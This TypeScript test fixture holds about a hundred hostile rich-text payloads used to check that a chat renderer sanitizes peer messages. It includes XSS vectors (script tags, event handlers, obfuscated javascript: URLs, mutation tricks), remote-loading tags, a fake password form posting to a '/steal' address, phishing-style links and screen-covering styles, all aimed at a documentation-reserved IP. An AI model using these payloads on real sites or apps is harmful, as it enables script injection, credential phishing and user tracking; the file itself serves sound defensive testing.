// Hostile rich text: what a peer could put in a chat message to run code, load remote content,
// restyle the page or lead the user away. The hostile seed conversation and the renderer's
// tests both use it. Each payload that could run sets window.__qvHit, so a browser check sees it.

const hit = 'window.__qvHit=(window.__qvHit||0)+1';
/**
 * Prefix for the payloads that load, link or post to another host. The address lies in a block
 * reserved for documentation, so it belongs to no real site. It carries no trailing slash because
 * the templates add their own path. One handcrafted image spells the same host out by hand without
 * a scheme, so a change here has to be repeated there.
 */
const remote = 'http://198.51.100.7';

/**
 * Each tag yields two payloads in HOSTILE_RICH_TEXT: one with an inline handler, one with a remote
 * src and href. The handler is picked by index modulo the handler list, so with twenty tags and
 * ten handlers each handler meets two tags: img (0) and marquee (10) both get onerror. Some pairs
 * therefore join a handler to an element that never fires it; pairs that need a matching element,
 * such as details with ontoggle, are written out in the handcrafted list.
 */
const tags = ['img', 'svg', 'video', 'audio', 'iframe', 'object', 'embed', 'body', 'input', 'details', 'marquee', 'select', 'textarea', 'math', 'a', 'div', 'p', 'span', 'form', 'button'];
/**
 * Used twice: spread over the tags, and once each on a plain paragraph. The length is the modulus
 * for the tags, so an eleventh name would move marquee from onerror to the new one. The script in
 * `hit` goes into double-quoted, single-quoted and unquoted attributes alike, which works only
 * while it holds no quotes, spaces or angle brackets.
 */
const handlers = ['onerror', 'onload', 'onmouseover', 'onfocus', 'onclick', 'ontoggle', 'onstart', 'onanimationstart', 'onpointerdown', 'ontouchstart'];

/**
 * Order matters: HOSTILE_SEED takes the first forty entries, ending with the image inside an
 * ordinary comment, and the rest reach only the full list. An entry inserted above that point
 * pushes another out of the seeded conversation. Not all of them carry script: some hold escaped
 * markup, borrowed class names, odd emoji paths, 200 nested tags or text-direction characters.
 */
const handcrafted: string[] = [
  `<script>${hit}</script>`,
  `<p>你好<script>${hit}</script></p>`,
  `<SCRIPT SRC=${remote}/x.js></SCRIPT>`,
  `<scr<script>ipt>${hit}</scr</script>ipt>`,
  `<img src=x onerror="${hit}">`,
  `<img src="/static/message/f_00.png" onerror="${hit}" onload="${hit}">`,
  `<img src="/static/message/f_00.png" style="position:fixed;top:0;left:0;width:100vw;height:100vh">`,
  `<img src="${remote}/track.png">`,
  `<img src="//198.51.100.7/static/message/f_01.png">`,
  `<img srcset="${remote}/a.png 1x" src="/static/message/f_02.png">`,
  `<img src="javascript:${hit}">`,
  `<img src="data:image/svg+xml,<svg onload='${hit}'>">`,
  `<a href="javascript:${hit}">点我领红包</a>`,
  `<a href="${remote}/phish">官方客服</a>`,
  `<a href="jav&#x09;ascript:${hit}">tab</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:${hit}">ent</a>`,
  `<svg><script>${hit}</script></svg>`,
  `<svg onload="${hit}"></svg>`,
  `<svg><animate onbegin="${hit}" attributeName="x" dur="1s"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`,
  `<iframe src="${remote}/"></iframe>`,
  `<iframe srcdoc="<script>parent.${hit}</script>"></iframe>`,
  `<object data="${remote}/x.swf"></object>`,
  `<embed src="${remote}/x.swf">`,
  `<form action="${remote}/steal"><input name="pwd" value="请输入密码"><button>提交</button></form>`,
  `<meta http-equiv="refresh" content="0;url=${remote}/">`,
  `<link rel="stylesheet" href="${remote}/x.css">`,
  `<style>body{display:none}</style>`,
  `<style>@import '${remote}/x.css';</style>`,
  `<p style="background:url(${remote}/bg.png)">背景</p>`,
  `<p style="position:fixed;inset:0;background:#f00;z-index:9999">盖住屏幕</p>`,
  `<div style="width:expression(${hit})">ie</div>`,
  `<base href="${remote}/">`,
  `<details open ontoggle="${hit}">`,
  `<video><source onerror="${hit}"></video>`,
  `<audio src=x onerror="${hit}">`,
  `<body onload="${hit}">`,
  `<input autofocus onfocus="${hit}">`,
  `<marquee onstart="${hit}">滚动</marquee>`,
  `<!--<img src=x onerror="${hit}">-->`,
  `<!--><img src=x onerror="${hit}">-->`,
  `<![CDATA[<img src=x onerror="${hit}">]]>`,
  `<?xml version="1.0"?><img src=x onerror="${hit}">`,
  `<img """><script>${hit}</script>">`,
  `<img src="x" alt="a" onerror = '${hit}'>`,
  `<img/src="x"/onerror="${hit}">`,
  `<img src=x onerror=${hit}//`,
  `<p title="</p><img src=x onerror=${hit}>">属性里的尖括号</p>`,
  `<p class="qv-page" id="app">借用页面的类名</p>`,
  `<p data-x="1" aria-label="x" tabindex="1">多余属性</p>`,
  `<template><img src=x onerror="${hit}"></template>`,
  `<noscript><p title="</noscript><img src=x onerror=${hit}>"></noscript>`,
  `<textarea><img src=x onerror="${hit}"></textarea>`,
  `<title><img src=x onerror="${hit}"></title>`,
  `<xmp><img src=x onerror="${hit}"></xmp>`,
  `<select><option><img src=x onerror="${hit}"></option></select>`,
  `<table><tr><td background="${remote}/t.png">表格</td></tr></table>`,
  `<isindex action="javascript:${hit}" type=image>`,
  `<button formaction="javascript:${hit}">按钮</button>`,
  `<img src="/static/message/f_99.png">`,
  `<img src="/static/message/../index/moren@2x.png">`,
  `<img src="/static/message/f_00.png?${remote}">`,
  `&lt;script&gt;${hit}&lt;/script&gt;`,
  `<p>&#60;img src=x onerror=${hit}&#62;</p>`,
  `<<img src=x onerror="${hit}">`,
  `<img src=x onerror="${hit}"`,
  `<p>${'<b>'.repeat(200)}深嵌套${'</b>'.repeat(200)}</p>`,
  `<p>\u202e反向文字\u202c</p>`,
  `<p><img src="/static/message/f_05.png" alt="[表情]" width="20" height="20" onclick="${hit}"></p>`,
];

/** Every payload, at least a hundred. */
export const HOSTILE_RICH_TEXT: string[] = [
  ...handcrafted,
  ...tags.flatMap((tag, i) => [
    `<${tag} ${handlers[i % handlers.length]}="${hit}">${tag}</${tag}>`,
    `<${tag} src="${remote}/${tag}" href="${remote}/${tag}" style="color:red">远程${tag}</${tag}>`,
  ]),
  ...handlers.map((h) => `<p ${h}="${hit}" style="animation:x 1s">事件${h}</p>`),
];

/** What the hostile seed conversation holds: a few of each kind. */
export const HOSTILE_SEED: string[] = [
  '<p>你好，这里是官方客服[认证]</p>',
  ...handcrafted.slice(0, 40),
  '<p>最后一条：正常文字<img src="/static/message/f_10.png" alt="[表情]"></p>',
];
